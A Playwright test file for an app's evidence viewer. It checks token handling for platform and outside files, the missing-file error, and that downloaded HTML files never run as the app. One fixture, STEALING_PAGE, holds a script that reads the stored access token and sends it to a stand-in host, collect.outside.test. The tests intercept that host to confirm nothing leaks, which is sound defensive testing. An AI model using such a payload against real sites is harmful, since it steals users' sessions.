import type { APIRequestContext } from '@playwright/test';

import { expectNoSeriousAxeViolations } from './axe';
import { APP_ORIGIN, STORAGE_KEYS, WEB_APP_ORIGIN, expect, test } from './fixtures';

// A 1x1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);

// Stores a file through the fake's three upload steps and returns its address.
async function storeEvidence(request: APIRequestContext, accessToken: string): Promise<string> {
  const auth = { Authorization: `Bearer ${accessToken}` };
  const reserved = await request.post(`${APP_ORIGIN}/api/v1/evidence/uploads`, {
    headers: auth,
    data: {
      context_type: 'match_room',
      context_id: 'r2',
      original_name: 'proof.png',
      mime_type: 'image/png',
      byte_size: PNG.length,
    },
  });
  const { upload } = (await reserved.json()).data;
  const put = await request.put(upload.upload_url, {
    headers: { ...auth, 'Content-Type': 'application/octet-stream' },
    data: PNG,
  });
  expect(put.status()).toBe(200);
  const completed = await request.post(`${APP_ORIGIN}/api/v1/evidence/uploads/${upload.id}/complete`, {
    headers: auth,
    data: {},
  });
  return (await completed.json()).data.evidence.url;
}

function viewerPath(url: string, title: string): string {
  return `/evidence?url=${encodeURIComponent(url)}&title=${encodeURIComponent(title)}`;
}

test('a platform evidence file is fetched with the bearer token and shown', async ({
  page,
  signedIn,
  request,
  pageErrors,
}) => {
  const session = await signedIn(page, 'alice');
  const url = await storeEvidence(request, session.access_token);
  expect(url).toMatch(new RegExp(`^${WEB_APP_ORIGIN}/api/evidence-files/evidence-v1_`));

  const fileRequest = page.waitForRequest((r) => r.url() === url && r.method() === 'GET');
  await page.goto(viewerPath(url, 'Result evidence'));

  const headers = await (await fileRequest).allHeaders();
  expect(headers.authorization).toBe(`Bearer ${session.access_token}`);
  expect(headers['x-quivermont-client']).toBe('mobile');
  await expect(page.getByText('Result evidence', { exact: true })).toBeVisible();
  await expect(page.frameLocator('iframe').getByRole('img', { name: 'Result evidence' })).toBeVisible();
  expect(pageErrors).toEqual([]);
});

test('an outside link is fetched without the token', async ({ page, signedIn, pageErrors }) => {
  await signedIn(page, 'alice');
  const outside = 'https://media.outside.test/clips/proof.png';
  const seen: Record<string, string>[] = [];
  // Answered inside the browser: nothing leaves the machine.
  await page.route('https://media.outside.test/**', async (route) => {
    seen.push(await route.request().allHeaders());
    await route.fulfill({
      status: 200,
      contentType: 'image/png',
      headers: { 'access-control-allow-origin': '*' },
      body: PNG,
    });
  });

  await page.goto(viewerPath(outside, 'Stream proof'));

  await expect(page.frameLocator('iframe').getByRole('img', { name: 'Stream proof' })).toBeVisible();
  expect(seen.length).toBeGreaterThan(0);
  for (const headers of seen) expect(headers).not.toHaveProperty('authorization');
  expect(pageErrors).toEqual([]);
});

test('a stored file the platform does not have says so', async ({ page, signedIn }) => {
  await signedIn(page, 'alice');
  await page.goto(viewerPath(`${WEB_APP_ORIGIN}/api/evidence-files/evidence-v1_missing.png`, 'Funding proof'));

  await expect(page.getByText('Evidence could not open')).toBeVisible();
  await expect(page.getByText('Evidence file was not found. Refresh the room and try again.')).toBeVisible();
  await expectNoSeriousAxeViolations(page, 'evidence viewer, missing file');
});

test("a room's evidence row opens the viewer, which asks the platform with the token", async ({
  page,
  signedIn,
  pageErrors,
}) => {
  const session = await signedIn(page, 'alice');
  await page.goto('/rooms/r1');

  // The seeded claim's file is not in the fake's store, so the viewer also shows the 404 sentence.
  const fileUrl = `${WEB_APP_ORIGIN}/api/evidence-files/evidence-v1_r1_final.png`;
  const fileRequest = page.waitForRequest((r) => r.url() === fileUrl && r.method() === 'GET');
  await page.getByRole('button', { name: /Match result evidence/ }).click();

  await expect(page).toHaveURL(/\/evidence\?/);
  const headers = await (await fileRequest).allHeaders();
  expect(headers.authorization).toBe(`Bearer ${session.access_token}`);
  await expect(page.getByText('Evidence file was not found. Refresh the room and try again.')).toBeVisible();
  expect(pageErrors).toEqual([]);
});

// An "evidence" page that tries to run as the app: it reads the stored session and sends it away.
const STEALING_PAGE = `<!doctype html><html><body><h1>Proof</h1><script>
  localStorage.setItem('evidence-ran', 'yes');
  const token = localStorage.getItem('${STORAGE_KEYS.accessToken}');
  fetch('https://collect.outside.test/?t=' + encodeURIComponent(String(token)), { mode: 'no-cors' });
</script></body></html>`;

test.describe('a downloaded file never runs as the app', () => {
  test('an outside HTML file opened externally goes to its own address, never to a page of the app', async ({
    page,
    context,
    signedIn,
  }) => {
    const session = await signedIn(page, 'alice');
    const collected: string[] = [];
    await context.route('https://collect.outside.test/**', async (route) => {
      collected.push(route.request().url());
      await route.fulfill({ status: 204 });
    });
    const file = 'https://files.outside.test/proof/page.html';
    await context.route(file, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html',
        headers: { 'access-control-allow-origin': '*' },
        body: STEALING_PAGE,
      }),
    );
    const opened: string[] = [];
    context.on('page', (other) => opened.push(other.url()));

    await page.goto(`${viewerPath(file, 'Result evidence')}&externalUrl=x`);
    const frame = page.frameLocator('iframe');
    await expect(frame.getByText('This file is ready.')).toBeVisible();
    const before = await page.evaluate(() => ({ ...localStorage }));

    await page.getByRole('button', { name: 'Open externally' }).click();
    await frame.getByRole('link', { name: 'Open evidence' }).click();
    await page.waitForTimeout(1000);

    for (const other of context.pages()) {
      expect(other.url().startsWith('blob:')).toBe(false);
      expect(new URL(other.url()).origin === APP_ORIGIN && other !== page).toBe(false);
    }
    expect(opened.every((url) => !url.startsWith('blob:'))).toBe(true);
    expect(collected.filter((url) => url.includes(encodeURIComponent(session.access_token)))).toEqual([]);
    expect(await page.evaluate(() => ({ ...localStorage }))).toEqual(before);
    await expect(frame.getByText('This file is ready.')).toBeVisible();
  });

  test('a platform HTML file is handed over as a download with its name, and its page never runs', async ({
    page,
    context,
    signedIn,
  }) => {
    const session = await signedIn(page, 'alice');
    const collected: string[] = [];
    await context.route('https://collect.outside.test/**', async (route) => {
      collected.push(route.request().url());
      await route.fulfill({ status: 204 });
    });
    const file = `${WEB_APP_ORIGIN}/api/evidence-files/evidence-v1_page.html`;
    await page.route(file, (route) =>
      route.request().method() === 'GET'
        ? route.fulfill({
            status: 200,
            contentType: 'text/html',
            headers: { 'access-control-allow-origin': APP_ORIGIN },
            body: STEALING_PAGE,
          })
        : route.continue(),
    );
    const opened: string[] = [];
    context.on('page', (other) => opened.push(other.url()));

    await page.goto(`${viewerPath(file, 'Result evidence')}&externalUrl=x`);
    const frame = page.frameLocator('iframe');
    await expect(frame.getByText('This file is ready.')).toBeVisible();
    const before = await page.evaluate(() => ({ ...localStorage }));

    const [fromButton] = await Promise.all([
      page.waitForEvent('download'),
      page.getByRole('button', { name: 'Open externally' }).click(),
    ]);
    expect(fromButton.suggestedFilename()).toBe('evidence-v1_page.html');
    const [fromLink] = await Promise.all([
      page.waitForEvent('download'),
      frame.getByRole('link', { name: 'Open evidence' }).click(),
    ]);
    expect(fromLink.suggestedFilename()).toBe('evidence-v1_page.html');
    await page.waitForTimeout(500);

    expect(opened).toEqual([]);
    expect(collected.filter((url) => url.includes(encodeURIComponent(session.access_token)))).toEqual([]);
    expect(collected).toEqual([]);
    expect(await page.evaluate(() => ({ ...localStorage }))).toEqual(before);
    await expect(frame.getByText('This file is ready.')).toBeVisible();
  });
});
